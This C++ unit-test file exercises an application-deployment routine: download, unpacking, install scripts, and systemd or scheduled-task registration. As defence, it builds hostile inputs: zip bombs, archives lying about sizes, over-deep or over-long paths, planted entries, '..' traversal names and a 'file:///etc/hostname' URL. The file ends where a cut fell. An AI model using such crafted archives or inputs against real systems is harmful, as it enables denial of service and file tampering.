#include "deploy/deploy.hpp"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <regex>
#include <thread>

#include "tests/support/http_server.hpp"
#include "tests/support/standins.hpp"
#include "tests/support/support.hpp"

namespace fs = std::filesystem;
using testsupport::HttpReply;
using testsupport::HttpRequest;
using testsupport::HttpServer;
using testsupport::readFile;
using testsupport::StandIns;
using testsupport::ZipEntry;

namespace {

// Records the install script's arguments next to itself.
const std::string installScript = "#!/bin/bash\necho \"$@\" > \"$(dirname \"$0\")/installed\"\necho installing\n";

std::vector<ZipEntry> visionApp() {
    return {
        {"vision/", "", S_IFDIR | 0755},
        {"vision/install.sh", installScript, 0755},
        {"vision/conf.json", "{\"rate\": 1.5}", 0640},
        {"vision/bin/run", "#!/bin/sh\n", 04755},  // setuid is not kept
        {"vision/open.sh", "#!/bin/sh\n", 04777},
    };
}

mode_t modeOf(const fs::path& p) {
    struct stat st {};
    ::lstat(p.c_str(), &st);
    return st.st_mode & 07777;
}

// An application root, a download server, the platform stand-ins and the package's log.
struct Device {
    testsupport::TempDir tmp;
    fs::path appDir = tmp.path / "app";
    fs::path logFile = tmp.path / "commander.log";
    testsupport::ScopedSettings settings{testsupport::SettingsEnv{{"OVRA_APP_DIR", appDir.string()}}};
    HttpServer server;
    StandIns standins;
    int logFd = -1;

    Device() {
        logFd = ::open(logFile.c_str(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0644);
        setProcessRequestLog(initError(logFd));
        standins.answer("systemctl", "show", "MainPID=4242\n");
    }
    ~Device() {
        setProcessRequestLog(LogTrio{});
        ::close(logFd);
    }
    std::string log() const { return readFile(logFile); }
    // Serves a zip made of entries at path and returns its URL.
    std::string serveZip(const std::string& path, const std::vector<ZipEntry>& entries) {
        const fs::path file = tmp.path / "served.zip";
        testsupport::makeZip(file, entries);
        server.serve(path, readFile(file));
        return server.url(path);
    }
    std::int64_t servedSize() const { return static_cast<std::int64_t>(fs::file_size(tmp.path / "served.zip")); }
};

// The text with each deployment's own staging directory (".deploy-staging-" and six random
// characters) named ".deploy-staging-*".
std::string stable(std::string text) {
    static const std::regex staging(R"(\.deploy-staging-[A-Za-z0-9]{6})");
    return std::regex_replace(text, staging, ".deploy-staging-*");
}

std::vector<std::string> filesUnder(const fs::path& dir) {
    std::vector<std::string> names;
    if (!fs::exists(dir)) return names;
    for (const auto& e : fs::recursive_directory_iterator(dir)) names.push_back(fs::relative(e.path(), dir).string());
    std::sort(names.begin(), names.end());
    return names;
}

// A file that not even root can remove while the attribute is set.
struct ImmutableFile {
    fs::path path;
    bool pinned = false;
    explicit ImmutableFile(fs::path p) : path(std::move(p)) {
        testsupport::writeFile(path, "");
        int status = -1;
        testsupport::runCommand({"chattr", "+i", path.string()}, &status);
        pinned = status == 0;
    }
    ~ImmutableFile() {
        if (pinned) testsupport::runCommand({"chattr", "-i", path.string()});
    }
};

// The archive with the uncompressed size of its first entry declared as `size`, in its local
// and its central header alike: the data still inflates to what it really is.
std::string declaringSize(std::string zip, std::uint32_t size) {
    const auto put = [&](std::size_t at) {
        for (std::size_t i = 0; i < 4; ++i) zip.at(at + i) = static_cast<char>((size >> (8 * i)) & 0xff);
    };
    put(22);
    put(zip.find(std::string("PK\x01\x02", 4)) + 24);
    return zip;
}

// A zip archive of empty files, written directly: libzip takes minutes under the sanitizers for
// the hundred thousand entries a test of the entry limit needs. Zip64 end records, since the
// count may pass 65,535.
std::string emptyFilesZip(const std::vector<std::string>& names) {
    std::string zip, central;
    const auto put = [](std::string& out, std::uint64_t value, int bytes) {
        for (int i = 0; i < bytes; ++i) out.push_back(i < 8 ? static_cast<char>((value >> (8 * i)) & 0xff) : '\0');
    };
    for (const std::string& name : names) {
        const std::uint64_t offset = zip.size();
        // local header: signature, version 2.0, UTF-8 names, stored, 1980-01-01, no CRC or sizes
        put(zip, 0x04034b50, 4), put(zip, 20, 2), put(zip, 0x0800, 2), put(zip, 0, 2), put(zip, 0, 2);
        put(zip, 0x21, 2), put(zip, 0, 12), put(zip, name.size(), 2), put(zip, 0, 2);
        zip += name;
        put(central, 0x02014b50, 4), put(central, 0x0314, 2), put(central, 20, 2), put(central, 0x0800, 2);
        put(central, 0, 2), put(central, 0, 2), put(central, 0x21, 2), put(central, 0, 12);
        put(central, name.size(), 2), put(central, 0, 8), put(central, (S_IFREG | 0644) << 16, 4);
        put(central, offset, 4);
        central += name;
    }
    const std::uint64_t centralOffset = zip.size(), end64 = zip.size() + central.size();
    zip += central;
    put(zip, 0x06064b50, 4), put(zip, 44, 8), put(zip, 45, 2), put(zip, 45, 2), put(zip, 0, 8);
    put(zip, names.size(), 8), put(zip, names.size(), 8), put(zip, central.size(), 8), put(zip, centralOffset, 8);
    put(zip, 0x07064b50, 4), put(zip, 0, 4), put(zip, end64, 8), put(zip, 1, 4);
    put(zip, 0x06054b50, 4), put(zip, 0, 4), put(zip, 0xffff, 2), put(zip, 0xffff, 2);
    put(zip, 0xffffffff, 4), put(zip, 0xffffffff, 4), put(zip, 0, 2);
    return zip;
}

// Makes dir and a chain of `depth` folders below it, holding one descriptor at a time; every
// hundredth folder also holds a file and a symbolic link to `outside`.
void makeDeepTree(const fs::path& dir, int depth, const fs::path& outside) {
    fs::create_directories(dir);
    int fd = ::open(dir.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
    ASSERT_GE(fd, 0);
    for (int level = 0; level < depth; ++level) {
        if (level % 100 == 0) {
            const int file = ::openat(fd, "file", O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
            ASSERT_GE(file, 0);
            ::close(file);
            ASSERT_EQ(::symlinkat(outside.c_str(), fd, "out"), 0);
        }
        ASSERT_EQ(::mkdirat(fd, "d", 0755), 0) << level;
        const int next = ::openat(fd, "d", O_RDONLY | O_DIRECTORY | O_CLOEXEC);
        ASSERT_GE(next, 0) << level;
        ::close(fd);
        fd = next;
    }
    ::close(fd);
}

// An archive whose body never ends.
void routeEndless(Device& d) {
    d.server.route("/store/apps/endless.zip", [](const HttpRequest&) {
        HttpReply reply;
        reply.stream = [](std::string& piece) {
            piece.assign(64 * 1024, 'z');
            return true;
        };
        return reply;
    });
}

std::vector<std::string> stagingLeft(const fs::path& appDir) {
    std::vector<std::string> left;
    for (const std::string& name : filesUnder(appDir)) {
        if (name.starts_with(".deploy-staging")) left.push_back(name);
    }
    return left;
}

}  // namespace

TEST(Deploy, LinuxDeploymentUnpacksInstallsAndReportsTheUnit) {
    Device d;
    const std::string url = d.serveZip("/store/apps/vision.zip", visionApp());

    testing::internal::CaptureStdout();
    const deploy::Outcome r = deploy::Deploy("7", "vision", url, "cam", "linux");
    const std::string console = testing::internal::GetCapturedStdout();

    ASSERT_FALSE(r.err) << r.err.msg << "\n" << d.log();
    EXPECT_EQ(r.code, 200);
    ASSERT_TRUE(r.record);
    // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
    EXPECT_EQ(deploy::describe(r.record), fmt::format("map[name:cam pid:4242 size:{}]", d.servedSize()));
    EXPECT_EQ(r.appRepoPath, fmt::format("http://127.0.0.1:{}/store/apps:vision\n", d.server.port()));

    const fs::path app = d.appDir / "cam_7";
    EXPECT_EQ(filesUnder(d.appDir), (std::vector<std::string>{"cam_7", "cam_7/bin", "cam_7/bin/run", "cam_7/conf.json",
                                                              "cam_7/install.sh", "cam_7/installed", "cam_7/open.sh"}));
    EXPECT_EQ(readFile(app / "installed"), "cam 7 7\n");
    EXPECT_EQ(modeOf(app / "conf.json"), 0640u);
    EXPECT_EQ(modeOf(app / "bin/run"), 0755u);
    EXPECT_EQ(modeOf(app / "open.sh"), 0755u);  // stored as 04777: never writable by others
    EXPECT_EQ(modeOf(app / "bin"), 0755u);
    EXPECT_EQ(d.standins.calls(), (std::vector<std::string>{"systemctl [show] [--property] [MainPID] [cam]"}));

    const std::string archive = (d.appDir / ".deploy-staging-*/vision.zip").string();
    // Text + value lines: the text, one blank, the value; the texts end in a blank.
    // "REMOVE:  <nil>" on standard output is what device journals hold: kept (docs/compatibility.md).
    EXPECT_EQ(stable(console), "REMOVE:  <nil>\nREMOVE:  remove " + archive + ": no such file or directory\n");
    const std::string log = stable(d.log());
    // The two blanks after "Path:", "error:" and the like are what log tools match (docs/compatibility.md).
    for (const std::string& line : std::vector<std::string>{
             "[INFO] ", "[DEPLOY] ZIP File Path:  " + (d.appDir / ".deploy-staging-*/unpacked/vision").string() + "\n",
             "[DEPLOY] APP File Path:  " + app.string() + "\n", "[DEPLOY] Remove ZIP File:  " + archive + "\n",
             "[DEPLOY] Start Deploy:  " + app.string() + "/install.sh\n", "[DEPLOY] End Deploy..\n"}) {
        EXPECT_NE(log.find(line), std::string::npos) << line << "\n" << log;
    }
}

TEST(Deploy, WindowsDeploymentCreatesAndRunsTheScheduledTask) {
    Device d;
    const std::string url = d.serveZip("/store/apps/vision.zip", {{"vision/main.py", "print(1)\n"}});

    testing::internal::CaptureStdout();
    const deploy::Outcome r = deploy::Deploy("7", "vision", url, "cam", "win");
    const std::string console = testing::internal::GetCapturedStdout();

    ASSERT_FALSE(r.err) << r.err.msg;
    // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
    EXPECT_EQ(deploy::describe(r.record), fmt::format("map[name:cam pid:-1 size:{}]", d.servedSize()));
    const std::string task = "C:/Users/ovra/AppData/Local/Programs/Python/Python311/python.exe " +
                             (d.appDir / "cam_7").string() + "/main.py";
    EXPECT_EQ(d.standins.calls(),
              (std::vector<std::string>{
                  "schtasks [/create] [/sc] [once] [/st] [00:00] [/tn] [\\OVRA\\cam] [/tr] [" + task + "]",
                  "schtasks [/run] [/tn] [\\OVRA\\cam]"}));
    // "[WIN] Deploy TEST!!" and "[DEPLOY]  COMMAND" are what device journals hold: kept (docs/compatibility.md).
    EXPECT_NE(console.find("[WIN] Deploy TEST!!\n"), std::string::npos);
    const std::string schtasks = (testsupport::sourceDir() / "tests/fixtures/standin/schtasks").string();
    EXPECT_NE(console.find("\n[DEPLOY]  " + schtasks + " /create /sc once /st 00:00 /tn \\OVRA\\cam /tr " + task +
                           "\n[DEPLOY]  " + schtasks + " /run /tn \\OVRA\\cam\nREMOVE:  remove "),
              std::string::npos)
        << console;
    EXPECT_NE(d.log().find("[DEPLOY] Schedule Task CMD: "), std::string::npos);
    EXPECT_TRUE(fs::exists(d.appDir / "cam_7/main.py"));
}

TEST(Deploy, DownloadFailuresEndBeforeAnyInstallStep) {
    Device d;
    d.server.serve("/store/apps/vision.tar.gz", "not a zip");
    d.server.serve("/store/apps/broken.zip", "not a zip either");
    const std::string base = d.server.url("");
    struct Case {
        std::string url, error, repoPath;
    } cases[] = {
        {base + "/store/apps/missing.zip",
         "Download error: 404 Not Found",
         base + "/store/apps:missing\n"},
        {base + "/vision.zip",
         "invalid download URL \"" + base + "/vision.zip\": its path needs at least two \"/\"",
         ""},
        {base + "/store/apps/vision.tar.gz",
         "format unrecognized by filename: " + (d.appDir / ".deploy-staging-*/vision.tar.gz").string(),
         base + "/store/apps:vision.tar.gz\n"},
        {base + "/store/apps/broken.zip",
         "opening zip archive " + (d.appDir / ".deploy-staging-*/broken.zip").string(),
         base + "/store/apps:broken\n"},
        {base + "/store/apps/..",
         "invalid archive file name \"..\": must be a single path component",
         base + "/store/apps:..\n"},
        {base + "/store/apps/%2E%2E",
         "invalid archive file name \"..\": must be a single path component",
         base + "/store/apps:..\n"},
        {"http://127.0.0.1:1/store/apps/vision.zip",
         "Get \"http://127.0.0.1:1/store/apps/vision.zip\": ",
         "http://127.0.0.1:1/store/apps:vision\n"},
        {"ht tp://nowhere", "parse \"ht tp://nowhere\": ", ""},
        {"file:///etc/hostname/x/y.zip",
         "Get \"file:///etc/hostname/x/y.zip\": ",
         "file:///etc/hostname:y\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.url);
        fs::remove_all(d.appDir);
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", "vision", c.url, "cam", "linux");
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(stable(r.err.msg).substr(0, c.error.size()), c.error);
        EXPECT_EQ(r.code, 400);
        EXPECT_FALSE(r.record);
        EXPECT_EQ(r.appRepoPath, c.repoPath);
        EXPECT_TRUE(filesUnder(d.appDir).empty()) << filesUnder(d.appDir).front();
    }
    EXPECT_TRUE(d.standins.calls().empty());
    // "Download error: STATUS" is the cloud's text; the log line doubles it as it always has (docs/compatibility.md).
    EXPECT_NE(d.log().find("[DEPLOY] Download Error: Download error: 404 Not Found\n"), std::string::npos);
}

TEST(Deploy, ArchiveDownloadsAreBoundedAndLeaveNothingBehind) {
    Device d;
    // An endless body, and one trickling 2 bytes every 200 ms: fast enough for the stall limit.
    routeEndless(d);
    d.server.route("/store/apps/trickle.zip", [](const HttpRequest&) {
        HttpReply reply;
        reply.stream = [](std::string& piece) {
            std::this_thread::sleep_for(std::chrono::milliseconds(200));
            piece = "PK";
            return true;
        };
        return reply;
    });
    struct Case {
        std::string path, maxMiB, timeout, error;
    } cases[] = {
        {"/store/apps/endless.zip", "1", "", "Download error: larger than 1048576 bytes"},
        {"/store/apps/trickle.zip", "", "2", "Get \""},
        {"/store/apps/missing.zip", "", "", "Download error: 404 Not Found"},
        // Limits a deployment cannot use end the agent at start, when the settings are read.
        {"/store/apps/missing.zip", "lots", "", "setting OVRA_DEPLOY_MAX_MIB \"lots\": expected a whole number above 0"},
        {"/store/apps/missing.zip", "", "0", "setting OVRA_DEPLOY_TIMEOUT \"0\": expected a whole number above 0"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path + " " + c.maxMiB + " " + c.timeout);
        const testsupport::ScopedSettings limits(testsupport::SettingsEnv{{"OVRA_DEPLOY_MAX_MIB", c.maxMiB}, {"OVRA_DEPLOY_TIMEOUT", c.timeout}});
        if (!limits.error().empty()) {
            EXPECT_EQ(limits.error(), c.error);
            continue;
        }
        const auto start = std::chrono::steady_clock::now();
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", "vision", d.server.url(c.path), "cam", "linux");
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(r.err.msg.substr(0, c.error.size()), c.error) << r.err.msg;
        EXPECT_EQ(r.code, 400);
        EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(30));
        EXPECT_TRUE(filesUnder(d.appDir).empty()) << filesUnder(d.appDir).front();
    }
    EXPECT_TRUE(d.standins.calls().empty());
}

TEST(Deploy, LogsShowNoCredentialsOfTheDownloadUrl) {
    Device d;
    // Refused by the server, and unreachable: an error that quotes the URL.
    for (const std::string& port : {std::to_string(d.server.port()), std::string("1")}) {
        const std::string url =
            "http://keyuser:KEYPASSWORD@127.0.0.1:" + port + "/store/apps/missing.zip?X-Amz-Signature=SIGNATURE";
        testing::internal::CaptureStdout();
        EXPECT_EQ(deploy::Deploy("7", "vision", url, "cam", "linux").code, 400);
        testing::internal::GetCapturedStdout();
    }
    const std::string log = d.log();
    EXPECT_NE(log.find("Get \"http://127.0.0.1:1/store/apps/missing.zip\""), std::string::npos) << log;
    EXPECT_EQ(log.find("KEYPASSWORD"), std::string::npos) << log;
    EXPECT_EQ(log.find("SIGNATURE"), std::string::npos) << log;
    // "Download error: STATUS" is the cloud's text; the log line doubles it as it always has (docs/compatibility.md).
    EXPECT_NE(log.find("[DEPLOY] Download Error: Download error: 404 Not Found"), std::string::npos) << log;
}

TEST(Deploy, RedirectIsFollowed) {
    Device d;
    d.serveZip("/store/apps/vision.zip", visionApp());
    d.server.redirect("/old/apps/vision.zip", "/store/apps/vision.zip");
    testing::internal::CaptureStdout();
    const deploy::Outcome r = deploy::Deploy("7", "vision", d.server.url("/old/apps/vision.zip"), "cam", "linux");
    testing::internal::GetCapturedStdout();
    EXPECT_EQ(r.code, 200) << r.err.msg;
    EXPECT_EQ(r.appRepoPath, d.server.url("/old/apps:vision\n"));
    EXPECT_TRUE(fs::exists(d.appDir / "cam_7/installed"));
}

TEST(Deploy, InstallFailuresAreReportedWithTheirOwnWords) {
    struct Case {
        std::string name, script, mainPid, journal, error;
        bool record;
    } cases[] = {
        {"script fails", "echo disk full; exit 3", "MainPID=4242\n", "", "disk full\n", false},
        // The error text is the script's combined output, however little it said.
        {"silent script fails", "exit 4", "MainPID=4242\n", "", "", false},
        {"unit without process", "true", "MainPID=0\n", "unit cam crashed\n", "unit cam crashed\n", true},
        {"unit without process or journal", "true", "MainPID=0\n", "", "", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Device d;
        d.standins.answer("systemctl", "show", c.mainPid);
        d.standins.answer("journalctl", "", c.journal);
        const std::string url = d.serveZip("/store/apps/vision.zip", {{"vision/install.sh", c.script, 0755}});
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", "vision", url, "cam", "linux");
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(r.err.msg, c.error);
        EXPECT_EQ(r.code, 400);
        // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
        EXPECT_EQ(deploy::describe(r.record),
                  c.record ? fmt::format("map[name:cam pid:-1 size:{}]", d.servedSize()) : "map[]");
        EXPECT_EQ(r.appRepoPath, d.server.url("/store/apps:vision\n"));
    }
}

TEST(Deploy, ADeploymentTouchesOnlyItsOwnApplication) {
    const std::vector<std::string> installed = {"other_1", "other_1/keep", "sample-app_1", "sample-app_1/run"};
    struct Case {
        std::string name, app;
        std::vector<ZipEntry> entries;
        std::string error;  // empty: deployed as cam_7
    } cases[] = {
        {"folder named like an installed application",
         "sample-app_1",
         {{"sample-app_1/install.sh", installScript, 0755}},
         ""},
        {"extra top-level entries",
         "vision",
         {{"vision/install.sh", installScript, 0755},
          {"other_1/planted", "x"},
          {"stray/", "", S_IFDIR | 0755},
          {"top.txt", "x"}},
         ""},
        {"no such folder", "vision", {{"other_1/install.sh", installScript, 0755}},
         "the archive holds no folder \"vision\""},
        {"a file, not a folder", "vision", {{"vision", "x"}}, "the archive holds no folder \"vision\""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Device d;
        testsupport::writeFile(d.appDir / "other_1/keep", "mine");
        testsupport::writeFile(d.appDir / "sample-app_1/run", "installed");
        const std::string url = d.serveZip("/store/apps/vision.zip", c.entries);
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", c.app, url, "cam", "linux");
        testing::internal::GetCapturedStdout();
        std::vector<std::string> expected = installed;
        if (c.error.empty()) {
            EXPECT_EQ(r.code, 200) << r.err.msg;
            expected.insert(expected.begin(), {"cam_7", "cam_7/install.sh", "cam_7/installed"});
        } else {
            EXPECT_EQ(r.err.msg, c.error);
            EXPECT_EQ(r.code, 400);
            EXPECT_TRUE(d.standins.calls().empty());
        }
        EXPECT_EQ(filesUnder(d.appDir), expected);
        EXPECT_EQ(readFile(d.appDir / "other_1/keep"), "mine");
        EXPECT_EQ(readFile(d.appDir / "sample-app_1/run"), "installed");
    }
}

TEST(Deploy, LeftoversOfAKilledDeploymentAreRemovedAndTheRootIsCreated) {
    Device d;
    // A deployment killed mid-extraction; the application root of a fresh install is missing
    // with its parent.
    const fs::path appDir = d.tmp.path / "usr/local/app";
    const testsupport::ScopedSettings root(testsupport::SettingsEnv{{"OVRA_APP_DIR", appDir.string()}});
    const std::string url = d.serveZip("/store/apps/vision.zip", visionApp());
    testing::internal::CaptureStdout();
    EXPECT_EQ(deploy::Deploy("7", "vision", url, "cam", "linux").code, 200);
    testsupport::writeFile(appDir / ".deploy-staging/unpacked/vision/install.sh", "half");
    testsupport::writeFile(appDir / ".deploy-staging/vision.zip", "half an archive");
    const deploy::Outcome again = deploy::Deploy("8", "vision", url, "cam", "linux");
    testing::internal::GetCapturedStdout();
    EXPECT_EQ(again.code, 200) << again.err.msg;
    EXPECT_TRUE(fs::exists(appDir / "cam_8/installed"));
    EXPECT_TRUE(stagingLeft(appDir).empty()) << stagingLeft(appDir).front();

    testsupport::writeFile(appDir / ".deploy-staging/vision.zip", "half an archive");
    testsupport::writeFile(appDir / ".deploy-staging-x1Y2z3/unpacked/vision/install.sh", "half");
    EXPECT_FALSE(deploy::removeStaging(appDir.string()));  // what a start does
    EXPECT_TRUE(stagingLeft(appDir).empty()) << stagingLeft(appDir).front();
    EXPECT_TRUE(fs::exists(appDir / "cam_8/installed"));
}

TEST(Deploy, ArchivesBeyondTheUnpackingLimitsAreRefusedAndLeaveNothingBehind) {
    const ZipEntry install{"vision/install.sh", installScript, 0755};
    const std::string zeros(std::size_t{2} << 20, '\0');  // deflates to a few kilobytes
    std::vector<std::string> many;
    for (int i = 0; i <= 100000; ++i) many.push_back(fmt::format("vision/{}", i));
    std::string deep = "vision/", tooDeep = "vision/", tooLong = "vision/";
    for (int i = 0; i < 1100; ++i) deep += "d/";
    for (int i = 0; i < 128; ++i) tooDeep += "d/";  // with "vision", 129 folders
    for (int i = 0; i < 100; ++i) tooLong += std::string(39, 'p') + "/";
    tooLong += std::string(4097 - tooLong.size(), 'f');
    std::vector<ZipEntry> besideTheApp = visionApp();
    besideTheApp.push_back({deep + "f", "x"});

    const std::string tooLarge = "archive unpacks to more than 1 MiB (OVRA_DEPLOY_MAX_UNPACKED_MIB)";
    const std::string tooDeepError = "archive holds an entry more than 128 folders deep";
    struct Case {
        std::string name;
        std::vector<ZipEntry> entries;  // none: the archive of empty files `many`
        std::string maxUnpackedMiB;
        bool lies;  // the first entry declares 100 bytes
        std::string error;
    } cases[] = {
        {"zeros beyond the setting", {install, {"vision/zeros", zeros}}, "1", false, tooLarge},
        {"declared small, inflates beyond the setting", {{"vision/zeros", zeros}, install}, "1", true, tooLarge},
        {"100,001 entries", {}, "", false, "archive unpacks to more than 100000 files and folders"},
        {"129 folders deep", {install, {tooDeep + "f", "x"}}, "", false, tooDeepError},
        {"1,100 folders deep beside the application", besideTheApp, "", false, tooDeepError},
        {"a path of 4,097 bytes", {install, {tooLong, "x"}}, "", false,
         "archive holds an entry path longer than 4096 bytes"},
        // A limit a deployment cannot use ends the agent at start, when the settings are read.
        {"unusable setting", visionApp(), "0", false,
         "setting OVRA_DEPLOY_MAX_UNPACKED_MIB \"0\": expected a whole number above 0"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Device d;
        testsupport::writeFile(d.appDir / "other_1/keep", "mine");
        const fs::path file = d.tmp.path / "hostile.zip";
        if (c.entries.empty()) {
            testsupport::writeFile(file, emptyFilesZip(many));
        } else {
            testsupport::makeZip(file, c.entries);
        }
        d.server.serve("/store/apps/vision.zip", c.lies ? declaringSize(readFile(file), 100) : readFile(file));
        const testsupport::ScopedSettings limit(testsupport::SettingsEnv{{"OVRA_DEPLOY_MAX_UNPACKED_MIB", c.maxUnpackedMiB}});
        if (!limit.error().empty()) {
            EXPECT_EQ(limit.error(), c.error);
            continue;
        }
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", "vision", d.server.url("/store/apps/vision.zip"), "cam", "linux");
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(r.code, 400);
        EXPECT_EQ(r.err.msg, c.error);
        EXPECT_FALSE(r.record);
        EXPECT_EQ(filesUnder(d.appDir), (std::vector<std::string>{"other_1", "other_1/keep"}));
        EXPECT_TRUE(d.standins.calls().empty());

        const std::string url = d.serveZip("/store/apps/good.zip", visionApp());
        testing::internal::CaptureStdout();
        const deploy::Outcome good = deploy::Deploy("7", "vision", url, "cam", "linux");
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(good.code, 200) << good.err.msg;
        EXPECT_TRUE(fs::exists(d.appDir / "cam_7/installed"));
        EXPECT_TRUE(stagingLeft(d.appDir).empty()) << stagingLeft(d.appDir).front();
    }
}

TEST(Deploy, LeftoverStagingDirectoriesNeverBlockTheNextDeployment) {
    Device d;
    // What earlier runs left: a tree deeper than one descriptor per level allows, and one that
    // cannot be removed at all while its file is immutable.
    makeDeepTree(d.appDir / ".deploy-staging-Deep01", 1100, d.tmp.path);
    const ImmutableFile stuck(d.appDir / ".deploy-staging-Stuck1/pinned");
    const std::string url = d.serveZip("/store/apps/vision.zip", visionApp());
    for (const std::string id : {"7", "8"}) {
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy(id, "vision", url, "cam", "linux");
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(r.code, 200) << r.err.msg;
        EXPECT_TRUE(fs::exists(d.appDir / ("cam_" + id) / "installed"));
    }
    EXPECT_FALSE(fs::exists(d.appDir / ".deploy-staging-Deep01"));
    if (stuck.pinned) {
        EXPECT_EQ(stagingLeft(d.appDir), (std::vector<std::string>{".deploy-staging-Stuck1",
                                                                   ".deploy-staging-Stuck1/pinned"}));
        // The two blanks after "error:" are what log tools match (docs/compatibility.md).
        EXPECT_NE(d.log().find("[DEPLOY] Remove staging error:  remove " + stuck.path.string() +
                               ": operation not permitted\n"),
                  std::string::npos)
            << d.log();
        // What a start does reports the same.
        EXPECT_EQ(deploy::removeStaging(d.appDir.string()).msg,
                  "remove " + stuck.path.string() + ": operation not permitted");
    } else {
        EXPECT_TRUE(stagingLeft(d.appDir).empty());
    }
}

// A staging tree of any depth goes with a handful of descriptors, and never through a link.
TEST(Staging, RemovalReachesAnyDepthWithFewDescriptors) {
    testsupport::TempDir tmp;
    const fs::path appDir = tmp.path / "app";
    testsupport::writeFile(tmp.path / "outside/keep", "mine");
    makeDeepTree(appDir / ".deploy-staging-abc123", 1500, tmp.path / "outside");
    testsupport::writeFile(appDir / "cam_7/run", "installed");
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        const rlimit few{64, 64};
        if (::setrlimit(RLIMIT_NOFILE, &few) != 0) ::_exit(2);
        ::_exit(deploy::removeStaging(appDir.string()) ? 1 : 0);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << status;
    EXPECT_EQ(filesUnder(appDir), (std::vector<std::string>{"cam_7", "cam_7/run"}));
    EXPECT_EQ(readFile(tmp.path / "outside/keep"), "mine");
}

TEST(Deploy, ModesDoNotDependOnTheUmask) {
    for (const mode_t mask : {mode_t{0}, mode_t{077}}) {
        SCOPED_TRACE(mask);
        Device d;
        const fs::path appDir = d.tmp.path / "usr/local/app";
        const testsupport::ScopedSettings root(testsupport::SettingsEnv{{"OVRA_APP_DIR", appDir.string()}});
        const std::string url = d.serveZip("/store/apps/vision.zip", visionApp());
        const mode_t old = ::umask(mask);
        std::string staging;
        const Error staged = deploy::prepareStaging((d.tmp.path / "other").string(), staging);
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", "vision", url, "cam", "linux");
        testing::internal::GetCapturedStdout();
        ::umask(old);
        ASSERT_EQ(r.code, 200) << r.err.msg;
        ASSERT_FALSE(staged) << staged.msg;
        EXPECT_EQ(modeOf(staging), 0700u);
        for (const fs::path& dir : {d.tmp.path / "usr", d.tmp.path / "usr/local", appDir, appDir / "cam_7",
                                    appDir / "cam_7/bin", d.tmp.path / "other"}) {
            EXPECT_EQ(modeOf(dir), 0755u) << dir;
        }
        EXPECT_EQ(modeOf(appDir / "cam_7/conf.json"), 0640u);
        EXPECT_EQ(modeOf(appDir / "cam_7/open.sh"), 0755u);
    }
}

TEST(Deploy, OnlyTransportFailuresAreLoggedAsDownloadErrors) {
    Device d;
    routeEndless(d);
    // The two blanks after "error:" are what log tools match (docs/compatibility.md).
    const std::string transport = "[DEPLOY] fileDownload URL get file error:  ";
    const std::string refused = "[DEPLOY] fileDownload archive refused:  ";
    struct Case {
        std::string url, line;
    } cases[] = {
        {d.server.url("/store/apps/missing.zip"), refused + "Download error: 404 Not Found\n"},
        {d.server.url("/store/apps/endless.zip"), refused + "Download error: larger than 1048576 bytes\n"},
        {"http://127.0.0.1:1/store/apps/vision.zip", transport + "Get \"http://127.0.0.1:1/store/apps/vision.zip\": "},
    };
    const testsupport::ScopedSettings limit(testsupport::SettingsEnv{{"OVRA_DEPLOY_MAX_MIB", "1"}});
    for (const auto& c : cases) {
        SCOPED_TRACE(c.url);
        const std::size_t before = d.log().size();
        testing::internal::CaptureStdout();
        EXPECT_EQ(deploy::Deploy("7", "vision", c.url, "cam", "linux").code, 400);
        testing::internal::GetCapturedStdout();
        const std::string log = d.log().substr(before);
        EXPECT_NE(log.find(c.line), std::string::npos) << log;
        EXPECT_EQ(log.find(c.line.starts_with(refused) ? transport : refused), std::string::npos) << log;
    }
}

TEST(Deploy, RedeploymentOverAnInstalledApplicationFailsAndKeepsIt) {
    Device d;
    testsupport::writeFile(d.appDir / "cam_7/install.sh", "old");
    const std::string url = d.serveZip("/store/apps/vision.zip", visionApp());
    testing::internal::CaptureStdout();
    const deploy::Outcome r = deploy::Deploy("7", "vision", url, "cam", "linux");
    testing::internal::GetCapturedStdout();
    EXPECT_EQ(r.code, 400);
    EXPECT_EQ(stable(r.err.msg), "rename " + (d.appDir / ".deploy-staging-*/unpacked/vision").string() + " " +
                             (d.appDir / "cam_7").string() +
                             ": directory not empty");
    EXPECT_EQ(filesUnder(d.appDir), (std::vector<std::string>{"cam_7", "cam_7/install.sh"}));
    EXPECT_EQ(readFile(d.appDir / "cam_7/install.sh"), "old");
    EXPECT_TRUE(d.standins.calls().empty());
}

TEST(Deploy, NamesThatWouldLeaveTheirDirectoryAreRefusedBeforeAnyStep) {
    Device d;
    const std::string url = d.serveZip("/store/apps/vision.zip", visionApp());
